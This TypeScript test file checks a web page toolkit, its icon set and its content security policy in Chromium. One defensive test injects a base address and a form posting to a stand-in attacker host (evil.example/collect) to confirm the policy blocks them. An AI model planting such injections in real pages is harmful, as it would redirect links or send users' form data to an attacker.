// The page toolkit and icon set in real Chromium, loaded from file:// under the pages' content security policy.
import { test, before, after } from 'node:test';
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import { join } from 'node:path';
import { openPage, closeBrowser, OUTPUT_DIR, type ShellPage } from '../helpers/page';
import { ICON_NAMES } from '../../shell/icons';

/**
 * All relative-time cases measure from this instant, so the page's clock must stand exactly here
 * when they run. The +03:00 offset matters for the morning and noon cases of seenText.
 */
const NOW = new Date('2026-12-22T10:00:00+03:00');
/**
 * Compared character for character with the page's meta tag, so the order and spacing of the
 * directives count as well as their content.
 */
const CSP = "default-src 'none'; script-src 'self'; style-src 'self'; img-src 'self' data:; font-src 'self'; base-uri 'none'; form-action 'none'";

// Collects policy violations from the first moment, before the page's own scripts run.
const WATCH_CSP = `window.__csp = []; document.addEventListener('securitypolicyviolation', (e) => window.__csp.push(e.violatedDirective + ' ' + e.blockedURI));`;

/**
 * One page shared by most tests, which run in order. Elements appended by one test stay for the
 * next, and so do the clock position and the collected violations; tests that provoke violations
 * open a page of their own.
 */
let tk: ShellPage;

before(async () => {
  // Installed a little early, then paused at NOW: Playwright's clock otherwise keeps flowing in real time.
  tk = await openPage('toolkit-dev', { clock: NOW.getTime() - 60000, init: WATCH_CSP });
  // pauseAt jumps forward to the given time, which is why the clock has to start before NOW.
  await tk.page.clock.pauseAt(NOW);
  await tk.page.waitForFunction(() => document.documentElement.dataset.ready === '1');
});
after(async () => {
  // If opening the page failed, tk is still undefined; the optional call lets the browser be
  // closed all the same.
  await tk?.close();
  await closeBrowser();
});

// Runs an expression in the page with `ui` in scope.
function run<T>(fn: string): Promise<T> {
  // The string becomes the body of an arrow function, so it needs its own return to hand back a
  // value. It cannot see variables of the test, which is why inputs are spliced in with
  // JSON.stringify, and DOM nodes have to be reduced to plain data before they are returned. T is
  // a cast and is not checked.
  return tk.page.evaluate(`(() => { const ui = window.ui; ${fn} })()`) as Promise<T>;
}

test('h appends elements as they are, numbers and texts as text, and skips none and false', async () => {
  const r = await run<{ nodes: string[]; html: string }>(`
    const b = document.createElement('b');
    const el = ui.h('p', null, [null, false, 5, b], undefined, true, 'x<i>y</i>', [['nested']]);
    return { nodes: [...el.childNodes].map((n) => n.nodeType === 3 ? 'text:' + n.data : 'el:' + n.nodeName), html: el.innerHTML };
  `);
  // null, false and undefined leave no node, while true is kept as the text "true". Arrays are
  // flattened through more than one level, and the b element stays in its place among the texts.
  assert.deepEqual(r.nodes, ['text:5', 'el:B', 'text:true', 'text:x<i>y</i>', 'text:nested']);
  assert.ok(!r.html.includes('<i>'), 'markup in a text child stays text');
});

test('h attributes: true is empty, false and none are left out, text, class, style and listeners', async () => {
  const r = await run<Record<string, unknown>>(`
    let clicks = 0;
    const el = ui.h('button', {
      hidden: true, disabled: false, title: null, 'aria-label': undefined, 'data-n': 5, class: 'btn p',
      style: { color: 'rgb(1, 2, 3)', '--gap': '4px' }, onclick: () => { clicks++; }, text: '<b>Записать</b>',
    }, ' ещё');
    el.click();
    const s = ui.h('div', { style: 'margin-left: 7px' });
    return {
      attrs: el.getAttributeNames().sort(), hidden: el.getAttribute('hidden'), n: el.getAttribute('data-n'),
      classes: [...el.classList], color: el.style.color, gap: el.style.getPropertyValue('--gap'),
      margin: s.style.marginLeft, clicks, text: el.textContent, children: el.children.length,
    };
  `);
  // The exact list also proves that text and onclick are consumed by h and do not end up as
  // attributes.
  assert.deepEqual(r.attrs, ['class', 'data-n', 'hidden', 'style']);
  assert.equal(r.hidden, '');
  assert.equal(r.n, '5');
  assert.deepEqual(r.classes, ['btn', 'p']);
  assert.equal(r.color, 'rgb(1, 2, 3)');
  assert.equal(r.gap, '4px');
  // Under style-src 'self' the browser ignores a style attribute set from script, but allows
  // writes through el.style. A switch to setAttribute for string styles would leave this margin
  // empty.
  assert.equal(r.margin, '7px', 'inline style set through the style object survives the policy');
  assert.equal(r.clicks, 1);
  // The text property comes first and the child is appended after it, so neither replaces the
  // other.
  assert.equal(r.text, '<b>Записать</b> ещё');
  assert.equal(r.children, 0);
});

test('$ finds the first match in the page or in a root, or null', async () => {
  const r = await run<unknown[]>(`
    const root = ui.h('div', null, ui.h('span', { class: 'a', text: 'in' }));
    document.body.append(ui.h('span', { class: 'a', text: 'page' }), root);
    return [ui.$('.a').textContent, ui.$('.a', root).textContent, ui.$('.none')];
  `);
  // The page's span is appended before root, so it comes first in document order; only the root
  // argument makes the nested one win.
  assert.deepEqual(r, ['page', 'in', null]);
});

test('rub rounds kopecks to whole rubles and groups thousands with no-break spaces', async () => {
  // Halves round up: 149 is 1.49 and gives 1, 150 is 1.50 and gives 2. Rounding comes before
  // grouping, so 99999 (999.99) becomes 1000 and gains a separator.
  const cases: [number, string][] = [
    [0, '0 ₽'], [49, '0 ₽'], [50, '1 ₽'], [149, '1 ₽'], [150, '2 ₽'], [99999, '1\u00a0000 ₽'],
    [123456789, '1\u00a0234\u00a0568 ₽'], [100000000000, '1\u00a0000\u00a0000\u00a0000 ₽'], [1234500, '12\u00a0345 ₽'],
  ];
  const got = await run<string[]>(`return ${JSON.stringify(cases.map((c) => c[0]))}.map((k) => ui.rub(k));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
});

test('pct shows the factor in whole percent', async () => {
  // Multiplying by 100 is not enough: 1.1 * 100 is 110.00000000000001 in floating point, so the
  // result has to be rounded. 0.675 is 67.5 percent and goes up to 68.
  const cases: [number, string][] = [[1.25, '125 %'], [1, '100 %'], [0.9, '90 %'], [0.675, '68 %'], [1.1, '110 %']];
  const got = await run<string[]>(`return ${JSON.stringify(cases.map((c) => c[0]))}.map((f) => ui.pct(f));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
});

test('counts become small integers for their texts: rounded half up, clamped, never -0 or NaN', async () => {
  const got = await run<(number | string)[]>(`return [2.5, -2.5, 0.49, -0.4, 1e12, -1e12, NaN, Infinity].map((n) => ui.roundedInt(n)).map((n) => (Object.is(n, -0) ? '-0' : n));`);
  assert.deepEqual(got, [3, -2, 0, 0, 2 ** 30 - 1, -(2 ** 30 - 1), 0, 0]);
  assert.deepEqual(await run<string[]>(`return [-0.001, NaN, Infinity].map((f) => ui.pct(f));`), ['0 %', '0 %', '0 %']);
});

test('since counts minutes and two-digit seconds on the page clock, never below zero', async () => {
  // Seconds are rounded, not cut: 6600 ms shows as 0:07. Minutes do not roll over into hours, so
  // 3665 s is 61 * 60 + 5, shown as 61:05. A stamp 30 s in the future stays at 0:00.
  const cases: [number, string][] = [[7000, '0:07'], [6600, '0:07'], [134000, '2:14'], [3665000, '61:05'], [0, '0:00'], [-30000, '0:00']];
  const stamps = cases.map(([ago]) => new Date(NOW.getTime() - ago).toISOString());
  const got = await run<string[]>(`return ${JSON.stringify(stamps)}.map((t) => ui.since(t));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
  assert.equal(await run<string>(`return ui.since('not a date');`), '0:00');
  await tk.page.clock.runFor(65000);
  // The first stamp was 7 s old; 65 s more make 72 s, which is 1:12.
  assert.equal(await run<string>(`return ui.since(${JSON.stringify(stamps[0])});`), '1:12', 'follows the clock');
  // The run above moved the shared clock past NOW, and later cases such as those of seenText
  // measure their ages from NOW again.
  await tk.page.clock.setFixedTime(NOW);
  await tk.page.clock.pauseAt(NOW);
});

test('plural picks one, few or many', async () => {
  // The last digit decides, except when the last two are in the teens: 21 is one and 22 is few,
  // but 12 and 111 are many. 104 ends in 04, so it is few.
  const cases: [number, string][] = [[1, 'one'], [21, 'one'], [12, 'many'], [104, 'few'], [0, 'many'], [111, 'many'], [22, 'few']];
  const got = await run<string[]>(`return ${JSON.stringify(cases.map((c) => c[0]))}.map((n) => ui.plural(n, 'one', 'few', 'many'));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
});

test('seenText tells online, minutes ago, since the morning and offline', async () => {
  const ago = (ms: number) => new Date(NOW.getTime() - ms).toISOString();
  // The online flag wins over an old stamp. 20 s still reads as 1 minute, and 59 min 20 s stays at
  // 59. Past the minutes range the hour of the stamp decides: 11:59 counts as morning even on the
  // day before, 12:00 does not.
  const cases: [unknown, string][] = [
    [{ online: true, lastSeenAt: ago(9e6) }, 'в сети'],
    [{ online: false }, 'не в сети'],
    [{ online: false, lastSeenAt: '' }, 'не в сети'],
    [{ online: false, lastSeenAt: ago(20000) }, 'в сети 1 мин назад'],
    [{ online: false, lastSeenAt: ago(59 * 60000 + 20000) }, 'в сети 59 мин назад'],
    [{ online: false, lastSeenAt: '2026-12-22T08:30:00+03:00' }, 'не в сети с утра'],
    [{ online: false, lastSeenAt: '2026-12-21T11:59:00+03:00' }, 'не в сети с утра'],
    [{ online: false, lastSeenAt: '2026-12-21T12:00:00+03:00' }, 'не в сети'],
  ];
  const got = await run<string[]>(`return ${JSON.stringify(cases.map((c) => c[0]))}.map((p) => ui.seenText(p));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
});

test('initialsOf takes the letters of the long words, or of all words, or the logo letter', async () => {
  // Short words are skipped while long ones exist, so "на" gives no letter; when all are short, as
  // in "ИП Ян", they all count. A single word gives its first two letters, quotes are ignored, and
  // a name without letters or null falls back to V.
  const cases: [unknown, string][] = [
    ['Салон на Садовой', 'СС'], ['Ирина', 'ИР'], ['«Ромашка»', 'РО'], ['"Бьюти" студия \'Лак\'', 'БС'],
    ['ИП Ян', 'ИЯ'], ['  анна   петрова ', 'АП'], ['«»', 'V'], ['', 'V'], [null, 'V'], ['Я', 'Я'],
  ];
  const got = await run<string[]>(`return ${JSON.stringify(cases.map((c) => c[0]))}.map((s) => ui.initialsOf(s));`);
  assert.deepEqual(got, cases.map((c) => c[1]));
});

test('the sprite is the first element of the body, once, with one drawn symbol per icon name', async () => {
  const r = await run<{ first: string; sprites: number; ids: string[]; boxes: string[]; empty: string[] }>(`
    ui.icon('phone'); ui.icon('x'); ui.mountSprite();
    const sprite = document.getElementById('vn-icons');
    const symbols = [...sprite.querySelectorAll('symbol')];
    return {
      first: document.body.firstElementChild.id,
      sprites: document.querySelectorAll('#vn-icons').length,
      ids: symbols.map((s) => s.id),
      boxes: symbols.map((s) => s.getAttribute('viewBox')),
      empty: symbols.filter((s) => s.childElementCount === 0).map((s) => s.id),
    };
  `);
  assert.equal(ICON_NAMES.length, 73);
  // Names become element ids, and with a duplicate id a use reference would reach only the first
  // symbol.
  assert.equal(new Set(ICON_NAMES).size, 73);
  assert.equal(r.first, 'vn-icons');
  // Two icon calls and a further mountSprite must still leave a single sprite.
  assert.equal(r.sprites, 1);
  assert.deepEqual(r.ids, ICON_NAMES.map((n) => `i-${n}`));
  assert.deepEqual(r.boxes, ICON_NAMES.map((n) => (n === 'mark' ? '0 0 294.2 331.5' : '0 0 24 24')));
  assert.deepEqual(r.empty, []);
});

test('icon draws the named symbol at 16 px, hidden from assistive technology', async () => {
  const r = await run<Record<string, unknown>[]>(`
    const out = [];
    for (const [name, cls] of [['phone', undefined], ['mark', undefined], ['crown', 'big']]) {
      const svg = cls ? ui.icon(name, cls) : ui.icon(name);
      document.body.append(svg);
      const use = svg.querySelector('use');
      const box = use.getBBox();
      const rect = svg.getBoundingClientRect();
      out.push({ cls: svg.getAttribute('class'), aria: svg.getAttribute('aria-hidden'), href: use.getAttribute('href'),
        viewBox: svg.getAttribute('viewBox'), w: rect.width, h: rect.height, drawn: box.width > 0 && box.height > 0,
        stroke: getComputedStyle(svg).strokeWidth });
    }
    return out;
  `);
  assert.deepEqual(r[0], { cls: 'i', aria: 'true', href: '#i-phone', viewBox: '0 0 24 24', w: 16, h: 16, drawn: true, stroke: '1.8px' });
  assert.equal(r[1].viewBox, '0 0 294.2 331.5');
  assert.equal(r[1].drawn, true);
  // A given class replaces the default "i" instead of being added to it.
  assert.equal(r[2].cls, 'big');
});

test('from file:// the page keeps its policy and loads its fonts', async () => {
  const meta = await tk.page.getAttribute('meta[http-equiv="Content-Security-Policy"]', 'content');
  assert.equal(meta, CSP);
  // The list has been filling since before the page's scripts ran, so it also covers what the
  // earlier tests did on this page.
  assert.deepEqual(await tk.page.evaluate(() => (window as any).__csp), [], 'the page itself breaks no rule');
  const fonts = await tk.page.evaluate(async () => {
    // The sample text selects faces by their unicode-range, so Cyrillic and Latin are asked for
    // separately. A face that is not declared gives an empty array, not an error, which the exact
    // list of four below would reveal.
    const faces = [
      ...(await document.fonts.load('400 16px Manrope', 'Жж')), ...(await document.fonts.load('700 16px Manrope', 'Ab')),
      ...(await document.fonts.load('16px Prata', 'Жж')), ...(await document.fonts.load('16px Prata', 'Ab')),
    ];
    return faces.map((f) => `${f.family} ${f.status}`);
  });
  assert.deepEqual(fonts, ['Manrope loaded', 'Manrope loaded', 'Prata loaded', 'Prata loaded']);
});

test('an injected base address and form go nowhere: base-uri and form-action are closed', async () => {
  const p = await openPage('icons-dev', { init: WATCH_CSP });
  try {
    const r = await p.page.evaluate(async () => {
      const before = document.baseURI;
      const base = document.createElement('base');
      base.href = 'https://evil.example/';
      document.head.append(base);
      const form = document.createElement('form');
      form.action = 'https://evil.example/collect';
      form.method = 'post';
      document.body.append(form);
      form.submit();
      // Violation events arrive asynchronously, and a navigation would need time to show as well,
      // so the checks wait a little.
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { same: document.baseURI === before, at: location.protocol, csp: (window as any).__csp as string[] };
    });
    assert.equal(r.same, true, 'the base address stays the page\'s own');
    assert.equal(r.at, 'file:', 'the form never left the page');
    assert.ok(r.csp.some((v) => v.startsWith('base-uri')), r.csp.join());
    assert.ok(r.csp.some((v) => v.startsWith('form-action')), r.csp.join());
  } finally {
    await p.close();
  }
});

test('the icon sheet draws every icon and refuses inline script (screenshot icons.png)', async () => {
  const p = await openPage('icons-dev', { width: 1040, height: 1000, init: WATCH_CSP });
  try {
    await p.page.evaluate(() => document.fonts.ready);
    const drawn = await p.page.$$eval('.cell', (cells) => cells.map((c) => {
      const box = (c.querySelector('use') as SVGGraphicsElement).getBBox();
      // getBBox measures in the icon's own units; an undrawn symbol gives 0 + 0 and fails the
      // threshold.
      return [c.getAttribute('data-icon'), box.width + box.height > 4];
    }));
    assert.deepEqual(drawn, ICON_NAMES.map((n) => [n, true]));
    // Has to come before the inline script below, which adds a violation on purpose.
    assert.deepEqual(await p.page.evaluate(() => (window as any).__csp), []);
    mkdirSync(OUTPUT_DIR, { recursive: true });
    await p.page.locator('#grid').screenshot({ path: join(OUTPUT_DIR, 'icons.png') });
    // The policy is live: an inline script is refused and reported.
    const ran = await p.page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.__inline = 1';
      document.body.append(s);
      // An allowed inline script would run during append, so the flag can be read at once; the
      // report comes later and is waited for below.
      return (window as any).__inline === 1;
    });
    assert.equal(ran, false);
    // The prefix also matches script-src-elem, the more specific name Chromium reports for script
    // elements.
    await p.page.waitForFunction(() => (window as any).__csp.some((v: string) => v.startsWith('script-src')));
  } finally {
    await p.close();
  }
});
